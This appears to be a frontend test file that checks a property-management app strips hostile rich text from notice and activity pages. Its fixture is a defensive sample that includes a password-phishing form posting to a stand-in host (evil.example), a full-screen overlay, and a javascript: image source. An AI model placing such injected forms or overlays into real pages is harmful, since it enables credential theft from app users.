import { describe, expect, it } from 'vitest'
import { openPage } from '../poll/helpers'

// what a hostile publisher could put into server rich text
const HOSTILE =
  '<style>.van-nav-bar{display:none}</style>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#c00">全屏遮罩</div>' +
  '<form action="http://evil.example/steal" method="post"><input name="pwd" type="password"><button type="submit">请重新输入登录密码</button></form>' +
  '<p class="van-overlay" style="text-align:center;font-weight:bold">正常<b>加粗</b><br>换行</p>' +
  '<a href="https://example.com/more?a=1&b=2">外部链接</a>' +
  '<img src="javascript:alert(1)" alt="坏图"><img src="https://example.com/ok.png" alt="好图">' +
  '<table><tr><td align="right">单元格</td></tr></table>'

const details = [
  {
    name: 'notice detail',
    url: '/pages/goNoticeDetail/noticeDetail?id=301',
    path: '/steward/notice/getNoticeInfo/301',
    data: { title: '停水通知', newFlag: 1, estateNames: '春华苑', lastOnTime: '2024-06-01 08:00:00', content: HOSTILE },
  },
  {
    name: 'ordinary activity',
    url: '/pages/activity/detail?id=9',
    path: '/steward/activity/9',
    data: { title: '端午包粽子', type: 1, status: 3, enrollFlag: 1, enrollPeopleFlag: 1, content: HOSTILE },
  },
  {
    name: 'contest',
    url: '/pages/activity/detail?id=9',
    path: '/steward/activity/9',
    data: { title: '最美阳台', type: 2, status: 5, content: HOSTILE },
  },
]

describe.each(details)('rich text of the $name', (d) => {
  const open = () => openPage(d.url, (demo) => demo.script(d.path, { body: { code: 200, data: d.data } }), [d.path])

  it('keeps the formatting and drops what would restyle, cover or replace the app', async () => {
    const t = await open()
    const box = t.page().querySelector<HTMLElement>('.rich-text')!
    expect([...box.querySelectorAll('style, link, form, input, button, iframe, svg, [class], [id]')]).toEqual([])
    expect(box.querySelector('div')!.getAttribute('style')).toBe('color: #c00')
    expect(box.querySelector('p')!.getAttribute('style')).toBe('text-align: center; font-weight: bold')
    expect([...box.querySelectorAll('p b, p br, td[align="right"]')]).toHaveLength(3)
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, 'https://example.com/ok.png'])
    expect(box.textContent).not.toContain('请重新输入登录密码')
  })

  it('a tapped web link opens in the app\'s web view, its address whole', async () => {
    const t = await open()
    const link = t.page().querySelector<HTMLAnchorElement>('.rich-text a')!
    expect([link.target, link.rel]).toEqual(['_blank', 'noopener noreferrer'])
    const from = t.route()
    link.click()
    await t.waitFor(() => t.route() === '/pages/webView')
    expect(t.query()).toEqual({ url: 'https://example.com/more?a=1&b=2' })
    expect(t.routes().at(-2)).toBe(from)
  })
})
